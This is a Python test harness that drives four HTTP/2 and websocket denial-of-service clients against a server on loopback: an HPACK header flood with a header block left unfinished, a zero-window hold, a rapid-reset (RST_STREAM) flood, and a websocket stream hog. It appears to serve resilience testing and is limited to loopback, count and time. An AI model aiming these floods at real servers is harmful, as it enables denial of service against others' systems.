#!/usr/bin/env python3
"""Misbehaving clients for bench/hostile.sh: each attack of the script, one
mode here. Every mode talks TLS to a loopback address only, is bounded in
count and in time, and stops by itself. HTTP/2 is spoken through python3-h2
(Debian package python3-h2), websockets by hand.

  hostile_clients.py headers HOST PORT CONNS STREAMS HOLD LIST_BYTES
      CONNS HTTP/2 connections, each opening STREAMS streams whose header
      list is about LIST_BYTES as HPACK counts it (one 4 KB field of the
      dynamic table referenced again and again, so a few hundred bytes on the
      wire), none of them ending its request; the last stream of each
      connection sends HEADERS without END_HEADERS and never a CONTINUATION.
      Prints "ready" when everything is sent, holds HOLD seconds reading and
      dropping whatever comes, then "still-open K/CONNS".

  hostile_clients.py zerowindow HOST PORT CONNS REQS PATH WATCH
      CONNS HTTP/2 connections with SETTINGS_INITIAL_WINDOW_SIZE 0, each
      sending REQS GET PATH requests and never opening a window; half of them
      answer the server's PINGs, half answer nothing. Prints "ready", then
      every 5 s "t=S alive-pinging K/N alive-silent K/N" until every
      connection is gone or WATCH seconds have passed.

  hostile_clients.py resets HOST PORT CONNS STREAMS SECONDS TOKEN_FILE
      CONNS HTTP/2 connections that, for SECONDS seconds, open STREAMS
      requests to a router-backed route (a host lookup of a new name each
      time) and reset every one of them at once (RST_STREAM CANCEL), round
      after round; a connection the server ends is opened again. Prints
      "ready" after the first round, then the requests sent and the
      connections used.

  hostile_clients.py streams HOST PORT HOG_TOKEN_FILE OTHER_TOKEN_FILE N HOLD
      One viewer (the hog's token) opens up to N live streams and never
      reads them; then a second viewer opens one and reads two frames.
      Prints "hog admitted K/N (first refusal: STATUS)", "other: STATUS,
      F frames", holds HOLD seconds, closes everything.
"""
import base64
import ipaddress
import os
import select
import socket
import ssl
import struct
import sys
import threading
import time

try:
    import h2.config
    import h2.connection
    import h2.events
    import h2.exceptions
    import h2.settings
except ImportError:
    sys.exit("hostile_clients: python3-h2 is missing (apt-get install -y python3-h2)")


def loopback(host):
    try:
        return ipaddress.ip_address(socket.gethostbyname(host)).is_loopback
    except (OSError, ValueError):
        return False


def tls_socket(host, port, alpn, timeout=10.0):
    ctx = ssl.SSLContext(ssl.PROTOCOL_TLS_CLIENT)
    ctx.check_hostname = False
    ctx.verify_mode = ssl.CERT_NONE  # the agent's own self-signed certificate
    ctx.set_alpn_protocols([alpn])
    raw = socket.create_connection((host, port), timeout=timeout)
    s = ctx.wrap_socket(raw, server_hostname=host)
    if alpn == "h2" and s.selected_alpn_protocol() != "h2":
        raise RuntimeError("the server did not agree to h2")
    return s


def h2_connection(initial_window=None):
    cfg = h2.config.H2Configuration(client_side=True, header_encoding=None, validate_outbound_headers=False,
                                    normalize_outbound_headers=False, validate_inbound_headers=False)
    conn = h2.connection.H2Connection(config=cfg)
    if initial_window is not None:
        conn.local_settings = h2.settings.Settings(
            client=True, initial_values={h2.settings.SettingCodes.INITIAL_WINDOW_SIZE: initial_window})
    conn.initiate_connection()
    return conn


def handshake(s, conn, timeout=5.0):
    """Sends the preface and waits for the server's SETTINGS (so that its
    stream limit is known); acknowledges them."""
    s.sendall(conn.data_to_send())
    deadline = time.monotonic() + timeout
    s.settimeout(1.0)
    while time.monotonic() < deadline:
        try:
            data = s.recv(65536)
        except (socket.timeout, ssl.SSLWantReadError):
            continue
        if not data:
            raise ConnectionError("closed during the handshake")
        events = conn.receive_data(data)
        s.sendall(conn.data_to_send())
        if any(isinstance(e, h2.events.RemoteSettingsChanged) for e in events):
            return
    raise TimeoutError("no SETTINGS from the server")


def request_headers(host, port, path, extra=()):
    return [(b":method", b"GET"), (b":scheme", b"https"), (b":authority", f"{host}:{port}".encode()),
            (b":path", path.encode())] + list(extra)


def frame(kind, flags, stream, payload):
    return struct.pack(">I", len(payload))[1:] + bytes([kind, flags]) + struct.pack(">I", stream) + payload


def drain(s, seconds):
    """Reads and drops bytes for up to seconds; False once the peer closed."""
    deadline = time.monotonic() + seconds
    s.settimeout(0.5)
    while time.monotonic() < deadline:
        try:
            if not s.recv(65536):
                return False
        except (socket.timeout, ssl.SSLWantReadError):
            continue
        except (OSError, ssl.SSLError):
            return False
    return True


# ---- (a) large header lists that never end their request ---------------------

def headers_attack(host, port, conns, streams, hold, list_bytes):
    pad = (b"x-pad", b"a" * 4000)  # 4037 bytes as HPACK counts it: fits the 4096-byte table
    reps = max(1, list_bytes // (len(pad[0]) + len(pad[1]) + 32))
    opened = []
    lock = threading.Lock()

    def one():
        s = tls_socket(host, port, "h2")
        conn = h2_connection()
        handshake(s, conn)
        headers = request_headers(host, port, "/health") + [pad] * reps
        for i in range(streams - 1):
            sid = conn.get_next_available_stream_id()
            conn.send_headers(sid, headers, end_stream=False)
            s.sendall(conn.data_to_send())
        # The last stream: a header block that never ends. h2 knows nothing of
        # it; from here on the connection is only read and dropped.
        sid = conn.get_next_available_stream_id()
        block = conn.encoder.encode(headers)
        s.sendall(frame(0x1, 0x0, sid, block[: min(len(block), 16384)]))
        with lock:
            opened.append(s)

    threads = [threading.Thread(target=one_safe, args=(one,)) for _ in range(conns)]
    for t in threads:
        t.start()
    for t in threads:
        t.join()
    print(f"ready ({len(opened)}/{conns} connections, {streams} streams each, header list {reps * 4037} bytes)",
          flush=True)

    alive = [True] * len(opened)

    def hold_one(i, s):
        alive[i] = drain(s, hold)

    holders = [threading.Thread(target=hold_one, args=(i, s)) for i, s in enumerate(opened)]
    for t in holders:
        t.start()
    for t in holders:
        t.join()
    print(f"still-open {sum(alive)}/{conns}", flush=True)
    for s in opened:
        s.close()


def one_safe(f):
    try:
        f()
    except Exception as e:  # one connection's failure is reported, the others go on
        print(f"connection failed: {e}", flush=True)


# ---- (b) a zero window that never opens -----------------------------------------

def zerowindow_attack(host, port, conns, reqs, path, watch):
    gone = {}  # index -> seconds until the connection ended
    start = time.monotonic()
    lock = threading.Lock()
    started = []

    def one(i, pong):
        try:
            s = tls_socket(host, port, "h2")
            conn = h2_connection(initial_window=0)
            handshake(s, conn)
            for _ in range(reqs):
                sid = conn.get_next_available_stream_id()
                conn.send_headers(sid, request_headers(host, port, path), end_stream=True)
            s.sendall(conn.data_to_send())
        except Exception as e:
            print(f"connection failed: {e}", flush=True)
            with lock:
                gone[i] = 0.0
            return
        with lock:
            started.append(i)
        s.settimeout(1.0)
        while time.monotonic() - start < watch:
            try:
                data = s.recv(65536)
            except (socket.timeout, ssl.SSLWantReadError):
                continue
            except (OSError, ssl.SSLError):
                break
            if not data:
                break
            try:
                events = conn.receive_data(data)
            except h2.exceptions.ProtocolError:
                break
            if any(isinstance(e, h2.events.ConnectionTerminated) for e in events):
                break
            if pong:
                out = conn.data_to_send()  # PING and SETTINGS acknowledgements; never a window
                if out:
                    s.sendall(out)
        else:
            s.close()
            return
        with lock:
            gone[i] = time.monotonic() - start
        s.close()

    threads = [threading.Thread(target=one, args=(i, i % 2 == 0), daemon=True) for i in range(conns)]
    for t in threads:
        t.start()
    time.sleep(1)
    print(f"ready ({conns} connections, {reqs} requests each, window 0)", flush=True)
    pinging = [i for i in range(conns) if i % 2 == 0]
    silent = [i for i in range(conns) if i % 2 == 1]
    while True:
        time.sleep(5)
        t = time.monotonic() - start
        with lock:
            ap = sum(1 for i in pinging if i not in gone)
            asil = sum(1 for i in silent if i not in gone)
        print(f"t={t:.0f}s alive-pinging {ap}/{len(pinging)} alive-silent {asil}/{len(silent)}", flush=True)
        if ap + asil == 0 or t >= watch:
            break
    with lock:
        if gone:
            print(f"last gone after {max(gone.values()):.0f}s", flush=True)


# ---- (c) requests to a hung router, reset at once --------------------------------

def resets_attack(host, port, conns, streams, seconds, token):
    counts = {"sent": 0, "connections": 0, "closed": 0}
    lock = threading.Lock()
    ready = threading.Event()
    auth = (b"authorization", b"Bearer " + token.encode())
    deadline = time.monotonic() + seconds

    def session(c, n):
        """One connection, round after round until the deadline or until the
        server ends it; returns the requests sent."""
        s = tls_socket(host, port, "h2")
        conn = h2_connection()
        handshake(s, conn)
        with lock:
            counts["connections"] += 1
        s.settimeout(10)
        try:
            while time.monotonic() < deadline:
                sent = 0
                for _ in range(streams):
                    try:
                        sid = conn.get_next_available_stream_id()
                        path = f"/api/diagnostics/lookup?host=c{c}-{n}.test"
                        conn.send_headers(sid, request_headers(host, port, path, [auth]), end_stream=True)
                        conn.reset_stream(sid, error_code=0x8)  # CANCEL, at once
                    except h2.exceptions.TooManyStreamsError:
                        break
                    sent += 1
                    n += 1
                s.sendall(conn.data_to_send())
                with lock:
                    counts["sent"] += sent
                ready.set()
                # Read what came back, so that the server is never stuck on us.
                while s.pending() or select.select([s], [], [], 0)[0]:
                    try:
                        data = s.recv(65536)
                    except ssl.SSLWantReadError:
                        break
                    if not data:
                        raise ConnectionError("closed")
                    conn.receive_data(data)
                time.sleep(0.01)
        except (h2.exceptions.ProtocolError, h2.exceptions.NoAvailableStreamIDError, ConnectionError, OSError,
                ssl.SSLError):
            with lock:
                counts["closed"] += 1  # ended by the server (GOAWAY, reset flood protection) or worn out
        finally:
            s.close()
        return n

    def one(c):
        n = 0
        while time.monotonic() < deadline:
            try:
                n = session(c, n)
            except (OSError, ConnectionError, TimeoutError, RuntimeError) as e:
                print(f"connection failed: {e}", flush=True)
                time.sleep(0.5)

    threads = [threading.Thread(target=one, args=(c,)) for c in range(conns)]
    for t in threads:
        t.start()
    if ready.wait(10):
        print(f"ready ({conns} at a time, {streams} reset streams a round)", flush=True)
    for t in threads:
        t.join()
    print(f"sent and reset {counts['sent']} requests over {counts['connections']} connections "
          f"({counts['closed']} ended by the server)", flush=True)


# ---- (d) one viewer holding live streams -------------------------------------------

def ws_open(host, port, token):
    s = tls_socket(host, port, "http/1.1")
    key = base64.b64encode(os.urandom(16)).decode()
    s.sendall((f"GET /api/stream HTTP/1.1\r\nHost: {host}:{port}\r\nUpgrade: websocket\r\nConnection: Upgrade\r\n"
               f"Sec-WebSocket-Key: {key}\r\nSec-WebSocket-Version: 13\r\nAuthorization: Bearer {token}\r\n\r\n")
              .encode())
    head = b""
    while b"\r\n\r\n" not in head:
        chunk = s.recv(1)
        if not chunk:
            raise ConnectionError("closed before the answer")
        head += chunk
    return s, int(head.split(b" ", 2)[1])


def ws_frame(s):
    def exactly(n):
        b = b""
        while len(b) < n:
            chunk = s.recv(n - len(b))
            if not chunk:
                raise ConnectionError("closed")
            b += chunk
        return b

    h = exactly(2)
    n = h[1] & 0x7F
    if n == 126:
        n = struct.unpack(">H", exactly(2))[0]
    elif n == 127:
        n = struct.unpack(">Q", exactly(8))[0]
    return exactly(n)


def streams_attack(host, port, hog, other, n, hold):
    held, first_refusal = [], None
    for _ in range(n):
        s, status = ws_open(host, port, hog)
        if status == 101:
            held.append(s)  # never read
        else:
            first_refusal = first_refusal or status
            s.close()
    print(f"hog admitted {len(held)}/{n} (first refusal: {first_refusal or 'none'})", flush=True)
    frames = 0
    try:
        s, status = ws_open(host, port, other)
        if status == 101:
            s.settimeout(10)
            for _ in range(2):
                ws_frame(s)
                frames += 1
        s.close()
    except (OSError, ConnectionError) as e:
        status = f"failed ({e})"
    print(f"other: {status}, {frames} frames", flush=True)
    print("ready", flush=True)
    time.sleep(hold)
    for s in held:
        s.close()


def main(argv):
    modes = ("headers", "zerowindow", "resets", "streams")
    if len(argv) < 4 or argv[1] not in modes:
        sys.exit(__doc__)
    host, port = argv[2], int(argv[3])
    if not loopback(host):
        sys.exit(f"hostile_clients: {host} is not a loopback address")
    a = argv[4:]
    if argv[1] == "headers":
        headers_attack(host, port, int(a[0]), int(a[1]), float(a[2]), int(a[3]))
    elif argv[1] == "zerowindow":
        zerowindow_attack(host, port, int(a[0]), int(a[1]), a[2], float(a[3]))
    elif argv[1] == "resets":
        with open(a[3]) as f:
            token = f.read().strip()
        resets_attack(host, port, int(a[0]), int(a[1]), float(a[2]), token)
    else:
        with open(a[0]) as f:
            hog = f.read().strip()
        with open(a[1]) as f:
            other = f.read().strip()
        streams_attack(host, port, hog, other, int(a[2]), float(a[3]))


if __name__ == "__main__":
    main(sys.argv)
